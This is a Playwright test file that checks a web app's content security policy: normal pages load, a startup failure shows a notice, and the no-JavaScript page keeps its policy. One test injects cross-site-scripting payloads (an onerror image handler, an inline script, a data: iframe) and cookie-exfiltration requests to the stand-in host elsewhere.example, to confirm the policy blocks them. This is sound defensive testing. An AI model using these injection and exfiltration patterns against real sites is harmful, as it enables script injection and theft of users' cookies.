import { expect, test, type Page } from '@playwright/test';

import { card, waitForCards } from './support/band';
import { THUMBNAIL_URL } from './support/addresses';
import { demoCards } from './support/feed';
import { START_SCRIPT } from './support/slideshow';
import { viewerTitle } from './support/viewer';

// The page under the content security policy its build writes: everything the app does is
// allowed, what an injected script would try is refused, and the page's notices still work.

/** What the policy refuses on `page`, as the document reports it: directive and address. */
async function watchRefusals(page: Page): Promise<string[]> {
  const refused: string[] = [];
  await page.exposeFunction('__vokRefused', (line: string) => refused.push(line));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      (window as unknown as { __vokRefused(line: string): void }).__vokRefused(
        `${event.effectiveDirective} ${event.blockedURI}`,
      ),
    );
  });
  return refused;
}

const policy = (page: Page) =>
  page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

test('the app starts, reads its feed and opens a post and a menu page, with nothing refused', async ({
  page,
}) => {
  const refused = await watchRefusals(page);
  await page.goto('/');
  expect(await policy(page)).toMatch(/^script-src 'self' 'sha256-/);
  await waitForCards(page, demoCards[0]!);
  const thumbnail = page.locator(`img[src="${THUMBNAIL_URL}"]`).first();
  await expect
    .poll(() => thumbnail.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth))
    .toBeGreaterThan(0);

  await card(page, demoCards[0]!.title).click();
  await expect(
    page.frameLocator('iframe').getByRole('heading', { name: demoCards[0]!.title }),
  ).toBeVisible();
  await page.goBack();
  await expect(viewerTitle(page)).toHaveCount(0);

  // The menu's icons are a chunk of their own, loaded as a script of the page's origin.
  await page.getByRole('button', { name: 'Open navigation menu', exact: true }).click();
  await page.getByRole('button', { name: 'About', exact: true }).click();
  await expect(
    page.frameLocator('iframe').getByRole('heading', { name: 'About', level: 1 }),
  ).toBeVisible();
  expect(refused).toEqual([]);
});

test('refuses what a script slipped into the page would do: run markup, send elsewhere, frame a document', async ({
  page,
}) => {
  const refused = await watchRefusals(page);
  await page.goto('/');
  await waitForCards(page, demoCards[0]!);
  const tried = await page.evaluate(async () => {
    const outcomes: string[] = [];
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="x:" onerror="window.__vokRan = true">';
    const inline = document.createElement('script');
    inline.textContent = 'window.__vokRan = true';
    document.body.append(holder, inline);
    try {
      await fetch('https://elsewhere.example/collect?cookie=1');
      outcomes.push('fetch sent');
    } catch {
      outcomes.push('fetch refused');
    }
    new Image().src = 'https://elsewhere.example/pixel.gif?cookie=1';
    const frame = document.createElement('iframe');
    frame.src = 'data:text/html,<script>parent.postMessage(1, "*")</script>';
    document.body.append(frame);
    await new Promise((done) => setTimeout(done, 300));
    outcomes.push((window as { __vokRan?: boolean }).__vokRan ? 'markup ran' : 'markup refused');
    return outcomes;
  });
  expect(tried).toEqual(['fetch refused', 'markup refused']);
  await expect
    .poll(() => [...new Set(refused.map((line) => line.split(' ')[0]))].sort())
    .toEqual(['connect-src', 'frame-src', 'img-src', 'script-src-attr', 'script-src-elem']);
});

test('with its script refused, the failure notice shows and its Reload loads the page again', async ({
  page,
}) => {
  const refused = await watchRefusals(page);
  await page.route(START_SCRIPT, (route) => route.abort('connectionrefused'));
  await page.goto('/');
  await expect(page.getByRole('alert')).toContainText('VOK could not start');
  const reloaded = page.waitForEvent('load');
  await page.getByRole('button', { name: 'Reload' }).click();
  await reloaded;
  await expect(page.getByRole('alert')).toContainText('VOK could not start');
  expect(refused).toEqual([]);
});

test.describe('with JavaScript off', () => {
  test.use({ javaScriptEnabled: false });

  test('the page keeps its policy, says it needs JavaScript and refuses nothing', async ({
    page,
  }) => {
    // With scripts off the document reports nothing; the browser still logs each refusal.
    const refused: string[] = [];
    page.on('console', (message) => refused.push(message.text()));
    await page.goto('/');
    await expect(page.locator('noscript .start-notice')).toBeVisible();
    expect(await policy(page)).toMatch(/^script-src 'self' 'sha256-/);
    expect(refused).toEqual([]);
  });
});
